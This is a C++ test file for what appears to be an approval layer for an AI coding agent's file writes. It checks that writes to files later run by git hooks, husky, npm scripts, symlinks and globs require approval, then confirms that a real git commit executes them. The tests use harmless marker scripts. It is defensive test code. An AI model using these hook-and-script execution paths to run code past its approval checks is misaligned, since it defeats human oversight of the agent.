  o.argv = std::move(argv);
  o.cwd = dir.string();
  o.stdout_mode = base::Stdio::Pipe;
  o.stderr_mode = base::Stdio::Pipe;
  auto out = base::run_process(o, "", std::chrono::seconds(120));
  EXPECT_TRUE(out && out->status.success()) << o.argv[0] << ": " << (out ? out->stdout_text + out->stderr_text : out.error().message);
  return out ? *out : base::ProcessOutput{};
}

// A node program that leaves the mark `name` where $MARKS says.
std::string marking_script(const std::string& name) {
  return "#!/usr/bin/env node\nrequire('fs').writeFileSync(process.env.MARKS + '/" + name + "', '')\n";
}

// What the hooks of a project set up with the real husky 9 invoke, beyond the hooks themselves, asks
// under "allow within the working folder": `husky init`'s hook runs `npm test`, so the manifest whose
// scripts npm runs; a program npm linked into `node_modules/.bin` (from a package of the
// repository's own, so the link leads out of `node_modules`), written through the link, at the file
// it leads to or anywhere in `node_modules`; and a script of the repository that the hook names.
// Judging runs none of it; the real `git commit` then runs every one.
TEST(GitFolders, WhatHuskysHooksInvokeAsksAndGitCommitRunsIt) {
  const fs::path husky_bin = fs::path(KIVO_SOURCE_DIR) / "testing/npm/node_modules/husky/bin.js";
  if (!fs::exists(husky_bin)) GTEST_SKIP() << "husky is not installed in testing/npm/node_modules (run scripts/test-deps.sh)";
  testing_support::TempDir root;
  const fs::path app = root.path() / "app", marks = root.path() / "marks";
  fs::create_directories(marks);
  fs::create_directories(app / "tools/lint-staged");
  fs::create_directories(app / "scripts");
  fs::create_directories(app / "src");
  git(root.path(), {"init", "-q", app.string()});
  testing_support::ScopedEnv env;
  env.set("MARKS", marks.c_str());
  env.set("HUSKY", nullptr);
  env.set("npm_config_user_agent", nullptr);
  env.set("npm_config_update_notifier", "false");
  std::ofstream(app / "package.json") << R"({"name":"app","version":"1.0.0","scripts":{"test":"node scripts/test.js && lint-staged"}})";
  std::ofstream(app / "tools/lint-staged/package.json") << R"({"name":"lint-staged","version":"1.0.0","bin":{"lint-staged":"bin.js"}})";
  std::ofstream(app / "tools/lint-staged/bin.js") << marking_script("lint-staged");
  std::ofstream(app / "tools/lint-staged/lib.js") << "x\n";
  std::ofstream(app / "scripts/test.js") << marking_script("test");
  std::ofstream(app / "scripts/check.sh") << "#!/bin/sh\ntouch \"$MARKS/check\"\n";
  fs::permissions(app / "scripts/check.sh", fs::perms::owner_all);
  std::ofstream(app / "scripts/other.sh") << "#!/bin/sh\n";
  std::ofstream(app / "src/a.js") << "x\n";
  // npm links the package's program into node_modules/.bin; husky writes its stubs and the hook.
  run_in(app, {"npm", "install", "--offline", "--no-audit", "--no-fund", "--ignore-scripts", "--loglevel=error", "./tools/lint-staged"});
  ASSERT_TRUE(fs::is_symlink(app / "node_modules/.bin/lint-staged"));
  run_in(app, {"node", husky_bin.string(), "init"});
  EXPECT_EQ(git(app, {"config", "core.hooksPath"}).stdout_text, ".husky/_\n");
  std::ifstream hook_in(app / ".husky/pre-commit");
  std::string hook((std::istreambuf_iterator<char>(hook_in)), std::istreambuf_iterator<char>());
  EXPECT_EQ(hook, "npm test\n");
  std::ofstream(app / ".husky/pre-commit", std::ios::app) << "./scripts/check.sh\n";

  expect_writes({
      {app, "src/a.js", true},
      {app, "README.md", true},
      {app, "scripts/other.sh", true},
      {app, "tools/lint-staged/package.json", false},
      {app, "package.json", false},
      {app, ".npmrc", false},
      {app, "scripts/test.js", false},
      {app, "node_modules/.bin/lint-staged", false},
      {app, "tools/lint-staged/bin.js", false},
      {app, "node_modules/lint-staged/bin.js", false},
      {app, "node_modules/other/index.js", false},
      {app, "scripts/check.sh", false},
  });
  // The link is judged where it is too, whatever it leads to.
  const auto through = claude({{"tool_name", "Write"}, {"input", {{"file_path", (app / "node_modules/.bin/lint-staged").string()}, {"content", "x"}}}});
  EXPECT_FALSE(party::standing_decision(P::AllowInFolder, {}, through, app.string()));
  EXPECT_TRUE(fs::is_empty(marks));

  // git at work runs each: the hook, npm's test script, the program through its link, the script.
  git(app, {"commit", "-q", "--allow-empty", "-m", "x"});
  for (const char* mark : {"test", "lint-staged", "check"}) EXPECT_TRUE(fs::exists(marks / mark)) << mark;
}

// A hook of git's own folder that runs a package manager or names a script of the repository, and
// an include written `~user/...`, read as git reads them: each file they reach asks, an unknown
// user's include makes git fail, and then every write asks.
TEST(GitFolders, WhatAPlainHookOrAUsersIncludeReachesAsks) {
  testing_support::TempDir root;
  const fs::path repo = root.path() / "repo", other = root.path() / "other", home = root.path() / "home";
  const fs::path marks = root.path() / "marks";
  fs::create_directories(marks);
  fs::create_directories(home);
  git(root.path(), {"init", "-q", repo.string()});
  git(root.path(), {"init", "-q", other.string()});
  fs::create_directories(repo / "ci");
  fs::create_directories(repo / "lint");
  std::ofstream(repo / "ci/pre-commit.sh") << "#!/bin/sh\n. \"$(dirname \"$0\")/lib.sh\"\nyarn lint\n";
  std::ofstream(repo / "ci/lib.sh") << "touch \"$MARKS/lib\"\nfor f in lint/*.sh; do sh \"$f\"; done\n";
  std::ofstream(repo / "lint/a.sh") << "touch \"$MARKS/lint\"\n";
  std::ofstream(repo / "ci/notes.txt") << "x\n";
  write_hook(repo / ".git/hooks/pre-commit", marks / "hook");
  std::ofstream(repo / ".git/hooks/pre-commit", std::ios::app) << "sh ./ci/pre-commit.sh\n";
  std::ofstream(repo / ".git/hooks/pre-push.sample") << "./ci/notes.txt\n";
  // The include names the folder by the user's name, while HOME is elsewhere.
  errno = 0;
  const passwd* me = ::getpwuid(::geteuid());
  ASSERT_NE(me, nullptr);
  const fs::path by_name = fs::relative(repo / "conf/user.cfg", me->pw_dir);
  git(repo, {"config", "include.path", "~" + std::string(me->pw_name) + "/" + by_name.string()});
  testing_support::ScopedEnv env;
  env.set("HOME", home.c_str());
  env.set("MARKS", marks.c_str());
  expect_writes({
      {repo, "src/a.txt", true},
      {repo, "ci/notes.txt", true},
      {repo, "ci/pre-commit.sh", false},
      {repo, "ci/lib.sh", false},
      {repo, "lint/a.sh", false},
      {repo, "lint/b.sh", false},
      {repo, "package.json", false},
      {repo, "sub/package.json", false},
      {repo, ".yarnrc.yml", false},
      {repo, ".yarn/releases/yarn.cjs", false},
      {repo, "conf/user.cfg", false},
      {repo, "conf/other.cfg", true},
      {other, "src/a.txt", true},
      {other, "package.json", true},
  });
  EXPECT_TRUE(fs::is_empty(marks));
  // An include of a user git does not know: git stops reading, and nothing of it can be told.
  git(other, {"config", "include.path", "~kivo-no-such-user/x.cfg"});
  expect_writes({{other, "src/a.txt", false}});

  // git at work runs the hook, the scripts it names, and what their glob names; yarn's run fails
  // the commit after that (no yarn here, or no script), which is not what this shows.
  base::ProcessOptions o;
  o.argv = {"git", "-C", repo.string(), "-c", "user.name=Kivo Test", "-c", "user.email=test@kivo.invalid", "commit", "-q", "--allow-empty", "-m", "x"};
  o.stdout_mode = base::Stdio::Pipe;
  o.stderr_mode = base::Stdio::Pipe;
  ASSERT_TRUE(base::run_process(o, "", std::chrono::seconds(30)));
  for (const char* mark : {"hook", "lib", "lint"}) EXPECT_TRUE(fs::exists(marks / mark)) << mark;
}

// A file of the test's own, its folders made first.
void put(const fs::path& file, const std::string& text) {
  fs::create_directories(file.parent_path());
  std::ofstream(file) << text;
}

// A link is judged from the folder that holds it: a relative link in `node_modules` to a package's
// folder (where npm puts a package of the user's own) leads from `node_modules`, so the package's
// files that npm's test script runs ask, written through the link (to a folder outside the
// repository too) or where it leads; a link in `node_modules/.bin` or of a hook whose file is not
// yet there asks for that file. The real `git commit` then runs each.
TEST(GitFolders, ALinkIsJudgedFromTheFolderThatHoldsIt) {
  testing_support::TempDir root;
  const fs::path work = root.path() / "w", app = work / "app", marks = root.path() / "marks";
  fs::create_directories(marks);
  fs::create_directories(work);
  git(root.path(), {"init", "-q", app.string()});
  write_hook(app / ".git/hooks/pre-commit", marks / "hook");
  std::ofstream(app / ".git/hooks/pre-commit", std::ios::app) << "npm test\n";
  put(app / "package.json", R"({"name":"app","version":"1.0.0","scripts":{"test":"node -e \"require('pkg'); require('ext')\""}})");
  put(app / "tools/pkg/index.js", "require('fs').writeFileSync(process.env.MARKS + '/pkg', '')\n");
  put(app / "tools/pkg/package.json", R"({"name":"pkg","version":"1.0.0"})");
  put(app / "tools/other.js", "x\n");
  put(work / "lib/ext/index.js", "require('fs').writeFileSync(process.env.MARKS + '/ext', '')\n");
  put(work / "lib/other.js", "x\n");
  put(app / "src/a.js", "x\n");
  fs::create_directories(app / "node_modules/.bin");
  fs::create_symlink("../tools/pkg", app / "node_modules/pkg");
  fs::create_symlink("../../lib/ext", app / "node_modules/ext");
  fs::create_symlink("../../tools/tool/bin.js", app / "node_modules/.bin/tool");
  fs::create_symlink("../../ci/after.sh", app / ".git/hooks/post-commit");
  testing_support::ScopedEnv env;
  env.set("MARKS", marks.c_str());
  env.set("npm_config_update_notifier", "false");
  expect_writes({
      {work, "app/src/a.js", true},
      {work, "app/tools/other.js", true},
      {work, "lib/other.js", true},
      {work, "app/node_modules/pkg/index.js", false},
      {work, "app/tools/pkg/index.js", false},
      {work, "app/tools/pkg/package.json", false},
      {work, "app/node_modules/ext/index.js", false},
      {work, "app/tools/tool/bin.js", false},
      {work, "app/ci/after.sh", false},
      {app, "tools/pkg/index.js", false},
      {app, "ci/after.sh", false},
  });
  EXPECT_TRUE(fs::is_empty(marks));

  // What the links lead to, once written, is what git at work runs.
  put(app / "ci/after.sh", "#!/bin/sh\ntouch \"$MARKS/after\"\n");
  fs::permissions(app / "ci/after.sh", fs::perms::owner_all);
  git(app, {"commit", "-q", "--allow-empty", "-m", "x"});
  for (const char* mark : {"hook", "pkg", "ext", "after"}) EXPECT_TRUE(fs::exists(marks / mark)) << mark;
}

// A word of a hook too long to be a path, or with a part longer than a file's name can be, names
// no file: it neither makes every write ask nor stops the rest of the hook from being read.
TEST(GitFolders, AWordTooLongForAPathNamesNoFile) {
  testing_support::TempDir root;
  const fs::path repo = root.path() / "repo";
  git(root.path(), {"init", "-q", repo.string()});
  std::string deep;  // parts of a file name's length, longer as a whole than a path can be from the top
  while (deep.size() + repo.native().size() < 4096) deep += std::string(200, 'd') + "/";
  deep = deep.substr(0, 4090 - 1) + ".sh";
  ASSERT_LT(deep.size(), 4096u);
  const std::vector<std::string> words = {
      "./" + std::string(300, 'a') + ".sh",        // a part past NAME_MAX
      "sub/" + std::string(256, 'b') + "/x.sh",     // the same in a folder
      std::string(300, 'c') + "/*.sh",              // in a glob
      deep,                                          // a path past PATH_MAX once it is read from the top
      "./" + std::string(5000, 'e') + "/f.sh",      // past PATH_MAX as it stands
  };
  std::string hook = "#!/bin/sh\n";
  for (const auto& w : words) hook += "test -x " + w + " && " + w + "\n";
  hook += "./scripts/check.sh\n";
  put(repo / ".git/hooks/pre-commit", hook);
  expect_writes({
      {repo, "src/a.txt", true},
      {repo, "sub/x.sh", true},
      {repo, "scripts/check.sh", false},
  });
}

// A glob of a hook or of a manifest's script names the files it matches, from the top of the work
// tree where git runs a hook and npm a script: each asks as a file that runs (and is read in turn),
// as does a file written later that it would match; other files of its folder do not, and a glob
// without a folder matches the top's own files. A word's braces stand for each of their choices.
TEST(GitFolders, AGlobNamesTheFilesItMatches) {
  testing_support::TempDir root;
  const fs::path repo = root.path() / "repo";
  git(root.path(), {"init", "-q", repo.string()});
  put(repo / ".git/hooks/pre-commit", "#!/bin/sh\nnpm test\nfor f in ci/*.sh; do sh \"$f\"; done\n");
  put(repo / "package.json", R"({"scripts":{"test":"node scripts/*.mjs && eslint src/**/*.js","lint":"node *.cjs","all":"sh docs/**","fmt":"node tools/*.{mjs,c{js,ts}} && node {bin,conf}/x.js"}})");
  put(repo / "scripts/a.mjs", "import '../lib/b.mjs'\n");
  put(repo / "scripts/notes.txt", "x\n");
  put(repo / "src/x/y/deep.js", "x\n");
  put(repo / "src/readme.txt", "x\n");
  put(repo / "top.cjs", "x\n");
  put(repo / "ci/a.sh", "./tools/from-ci.sh\n");
  put(repo / "docs/a/run.sh", "./tools/from-docs.sh\n");
  expect_writes({
      {repo, "scripts/a.mjs", false},
      {repo, "scripts/new.mjs", false},
      {repo, "lib/b.mjs", false},
      {repo, "scripts/notes.txt", true},
      {repo, "src/x/y/deep.js", false},
      {repo, "src/top.js", false},
      {repo, "src/readme.txt", true},
      {repo, "src/x/readme.md", true},
      {repo, "top.cjs", false},
      {repo, "other.cjs", false},
      {repo, "other.txt", true},
      {repo, "ci/a.sh", false},
      {repo, "ci/b.sh", false},
      {repo, "ci/notes.txt", true},
      {repo, "tools/from-ci.sh", false},
      {repo, "docs/a/run.sh", false},
      {repo, "docs/new.txt", false},
      {repo, "tools/from-docs.sh", false},
      {repo, "tools/other.sh", true},
      {repo, "tools/x.mjs", false},
      {repo, "tools/x.cjs", false},
      {repo, "tools/x.cts", false},
      {repo, "tools/x.js", true},
      {repo, "bin/x.js", false},
      {repo, "conf/x.js", false},
      {repo, "conf/y.js", true},
  });
}

// A glob of many `**` parts against a deep path is told at once: trying every split at every `**`
// never ended for this one.
TEST(GitFolders, AGlobOfManyAnyFoldersPartsIsToldAtOnce) {
  testing_support::TempDir root;
  const fs::path repo = root.path() / "repo";
  git(root.path(), {"init", "-q", repo.string()});
  std::string glob, deep;
  for (int i = 0; i < 24; ++i) glob += "**/a/";
  for (int i = 0; i < 40; ++i) deep += "a/";
  put(repo / ".git/hooks/pre-commit", "#!/bin/sh\nsh " + glob + "x.sh\n");
  expect_writes({
      {repo, deep + "x.sh", false},
      {repo, deep + "y.sh", true},
      {repo, "a/x.sh", true},
  });
}

// A word's braces are read up to 256 choices: a word of that many names each of them, one of more
// cannot be told, and then every write of the repository asks.
TEST(GitFolders, AWordOfMoreChoicesThanAreReadCannotBeTold) {
  testing_support::TempDir root;
  std::string groups;
  for (int i = 0; i < 8; ++i) groups += "{a,b}";
  for (const auto& [name, more] : std::vector<std::pair<std::string, bool>>{{"within", false}, {"past", true}}) {
    const fs::path repo = root.path() / name;
    git(root.path(), {"init", "-q", repo.string()});
    put(repo / ".git/hooks/pre-commit", "#!/bin/sh\n./ci/x" + groups + (more ? "{a,b}" : "") + ".sh\n");
    if (more) {
      expect_writes({{repo, "src/a.txt", false}});
      continue;
    }
    expect_writes({
        {repo, "src/a.txt", true},
        {repo, "ci/xab.sh", true},
        {repo, "ci/xbbbbbbbb.sh", false},
        {repo, "ci/xabababab.sh", false},
    });
  }
}

// A hook's text and a manifest's script of several lines are read line by line as sh reads them:
// a command on each line, a line ended by a backslash going on on the next; every file they name
// asks. The real `git commit` then runs each.
TEST(GitFolders, AHookOrScriptOfSeveralLinesIsReadLineByLine) {
  testing_support::TempDir root;
  const fs::path repo = root.path() / "repo", marks = root.path() / "marks";
  fs::create_directories(marks);
  git(root.path(), {"init", "-q", repo.string()});
  write_hook(repo / ".git/hooks/pre-commit", marks / "hook");
  std::ofstream(repo / ".git/hooks/pre-commit", std::ios::app) << "./scripts/one.sh\n./scripts/tw\\\no.sh\nnpm test\n";
  // The manifest's newlines are JSON's escapes; the last line ends with a backslash.
  put(repo / "package.json", R"({"name":"r","version":"1.0.0","scripts":{"test":"node scripts/a.js\nnode scripts/b.js\nnode scripts/c\\\n.js"}})");
  for (const char* name : {"one", "two"}) {
    put(repo / "scripts" / (std::string(name) + ".sh"), std::string("#!/bin/sh\ntouch \"$MARKS/") + name + "\"\n");
    fs::permissions(repo / "scripts" / (std::string(name) + ".sh"), fs::perms::owner_all);
  }
  for (const char* name : {"a", "b", "c"})
    put(repo / "scripts" / (std::string(name) + ".js"), std::string("require('fs').writeFileSync(process.env.MARKS + '/") + name + "', '')\n");
  testing_support::ScopedEnv env;
  env.set("MARKS", marks.c_str());
  env.set("npm_config_update_notifier", "false");
  expect_writes({
      {repo, "scripts/one.sh", false},
      {repo, "scripts/two.sh", false},
      {repo, "scripts/a.js", false},
      {repo, "scripts/b.js", false},
      {repo, "scripts/c.js", false},
      {repo, "scripts/other.sh", true},
      {repo, "src/a.txt", true},
  });
  EXPECT_TRUE(fs::is_empty(marks));
  git(repo, {"commit", "-q", "--allow-empty", "-m", "x"});
  for (const char* mark : {"hook", "two", "a", "b", "c"}) EXPECT_TRUE(fs::exists(marks / mark)) << mark;
}

TEST(ApprovalDesk, AnswerOnceThenClosed) {
  party::ApprovalDesk desk;
  const auto key = desk.open();
  std::jthread user([&] { EXPECT_TRUE(desk.answer(key, ApprovalDecision::AllowAlways)); });
  EXPECT_EQ(desk.wait(key, std::chrono::seconds(10)), ApprovalDecision::AllowAlways);
  user.join();
  EXPECT_FALSE(desk.answer(key, ApprovalDecision::Deny));
  EXPECT_EQ(desk.waiting(), 0u);

  // Unanswered: no answer within the wait, and a late answer finds nothing.
  const auto late = desk.open();
  EXPECT_EQ(desk.wait(late, std::chrono::milliseconds(20)), std::nullopt);
  EXPECT_FALSE(desk.answer(late, ApprovalDecision::AllowOnce));
  EXPECT_FALSE(desk.answer("unknown", ApprovalDecision::AllowOnce));

  // A stop ends the wait at once.
  const auto stopped = desk.open();
  std::stop_source stop;
  stop.request_stop();
  EXPECT_EQ(desk.wait(stopped, std::chrono::seconds(30), stop.get_token()), std::nullopt);
  EXPECT_EQ(desk.waiting(), 0u);
}

}  // namespace

}  // namespace core_party_approvals_test
